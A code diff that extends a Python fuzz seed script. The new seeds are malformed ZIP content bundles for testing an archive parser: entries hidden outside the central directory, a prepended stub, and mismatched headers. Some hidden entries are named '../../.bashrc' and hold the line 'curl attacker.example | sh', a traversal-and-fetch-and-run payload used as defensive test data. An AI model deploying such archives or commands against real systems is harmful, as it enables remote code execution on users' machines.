@@ -1,13 +1,14 @@
 #!/usr/bin/env python3
 """Writes starting inputs for the fuzz targets into OUT_DIR/<target>/: requests for each
-route (with "@T@" for the session token), a few bundles made by Python's zipfile, a deck
-file, and typed addresses and forms.
+route (with "@T@" for the session token), bundles made by Python's zipfile (some patched to
+reach the entry and record checks), a deck file, and typed addresses and forms.
 
 Usage: fuzz/make_seeds.py OUT_DIR
 """
 import hashlib
 import io
 import os
+import struct
 import sys
 import zipfile
 
@@ -54,6 +55,98 @@ def entry_check_bundles():
     return [build(link), bytes(slipped), build(prefix)]
 
 
+class Pipe(io.RawIOBase):
+    """Not seekable, so zipfile follows each entry with a data descriptor."""
+
+    def __init__(self):
+        super().__init__()
+        self.data = bytearray()
+
+    def writable(self):
+        return True
+
+    def write(self, data):
+        self.data += data
+        return len(data)
+
+
+def layout_bundle(stream=False, zip64=False, hidden=()):
+    """A content bundle, and the local header offset of each entry by name."""
+    target = Pipe() if stream else io.BytesIO()
+    entries = [("Words.feruna-deck", DECK.encode(), zipfile.ZIP_DEFLATED),
+               ("Words/a.mp3", b"ID3" + bytes(range(64)), zipfile.ZIP_DEFLATED),
+               ("Words/b.wav", b"RIFF", zipfile.ZIP_STORED)]
+    for position, name in hidden:
+        entries.insert(position, (name, b"curl attacker.example | sh\n", zipfile.ZIP_STORED))
+    with zipfile.ZipFile(target, "w") as archive:
+        for name, data, method in entries:
+            info = zipfile.ZipInfo(name, date_time=(2024, 5, 6, 7, 8, 10))
+            info.compress_type = method
+            with archive.open(info, "w", force_zip64=zip64) as out:
+                out.write(data)
+        offsets = {info.filename: info.header_offset for info in archive.infolist()}
+    data = target.data if stream else target.getvalue()
+    return bytearray(data), offsets
+
+
+def relaid(data, unlisted=(), insert_at=None, inserted=b""):
+    """The archive without the directory records of the `unlisted` offsets, with `inserted`
+    put at `insert_at` and every offset moved to match."""
+    end = data.rindex(b"PK\x05\x06")
+    count, _, directory = struct.unpack_from("<HII", data, end + 10)
+
+    def moved(offset):
+        return offset + len(inserted) if insert_at is not None and offset >= insert_at else offset
+
+    records, pos = bytearray(), directory
+    for _ in range(count):
+        name_len, extra_len, comment_len = struct.unpack_from("<HHH", data, pos + 28)
+        record = bytearray(data[pos:pos + 46 + name_len + extra_len + comment_len])
+        (offset,) = struct.unpack_from("<I", record, 42)
+        if offset not in unlisted:
+            struct.pack_into("<I", record, 42, moved(offset))
+            records += record
+        pos += len(record)
+    kept = count - len(unlisted)
+    end_record = bytearray(data[end:])
+    struct.pack_into("<HHII", end_record, 8, kept, kept, len(records), moved(directory))
+    head = bytes(data[:directory])
+    if insert_at is not None:
+        head = head[:insert_at] + inserted + head[insert_at:]
+    return head + bytes(records) + bytes(end_record)
+
+
+def record_layout_bundles():
+    """Bundles whose local records are not exactly the listed entries: hidden records in
+    the middle, in front and after the last entry, a stub in front, a gap, local headers and
+    data descriptors that disagree with the directory; and the data descriptor and ZIP64
+    forms real producers write."""
+    seeds = []
+    for position in (1, 0, 3):
+        data, offsets = layout_bundle(hidden=[(position, "../../.bashrc")])
+        seeds.append(relaid(data, unlisted={offsets["../../.bashrc"]}))
+    data, offsets = layout_bundle(stream=True, hidden=[(2, "../../.bashrc")])
+    seeds.append(relaid(data, unlisted={offsets["../../.bashrc"]}))
+    data, offsets = layout_bundle()
+    seeds.append(relaid(data, insert_at=0, inserted=b"MZ\x90\x00stub"))
+    seeds.append(relaid(data, insert_at=offsets["Words/b.wav"], inserted=bytes(16)))
+    for field, place, value in (("method", 8, 0), ("crc", 14, 7), ("size", 22, 9)):
+        patched = bytearray(data)
+        struct.pack_into("<H" if field == "method" else "<I", patched,
+                         offsets["Words/a.mp3"] + place, value)
+        seeds.append(bytes(patched))
+    streamed, offsets = layout_bundle(stream=True, zip64=True)
+    seeds.append(bytes(streamed))
+    wrong_descriptor = bytearray(streamed)
+    local = offsets["Words/b.wav"]
+    name_len, extra_len = struct.unpack_from("<HH", streamed, local + 26)
+    descriptor = local + 30 + name_len + extra_len + len(b"RIFF")  # stored data
+    struct.pack_into("<I", wrong_descriptor, descriptor + 4, 3)  # CRC-32, after the signature
+    seeds.append(bytes(wrong_descriptor))
+    seeds.append(bytes(layout_bundle(zip64=True)[0]))
+    return seeds
+
+
 def request(method, target, headers=(), body=b""):
     lines = [f"{method} {target} HTTP/1.1", "Host: sync.example"] + list(headers)
     if body or method == "POST":
@@ -91,7 +184,8 @@ def main():
     out = sys.argv[1]
     seeds = {
         "request_fuzz": requests(),
-        "bundle_fuzz": [bundle(False), bundle(True) + b"\x01", *entry_check_bundles()],
+        "bundle_fuzz": [bundle(False), bundle(True) + b"\x01", *entry_check_bundles(),
+                        *record_layout_bundles()],
         "deck_file_fuzz": [DECK.encode()],
         "text_input_fuzz": [b"https://social.example:443/path?q#f", b"@ada@social.example",
                             b"a=1&b=%41+c", b"http://[::1]/"],
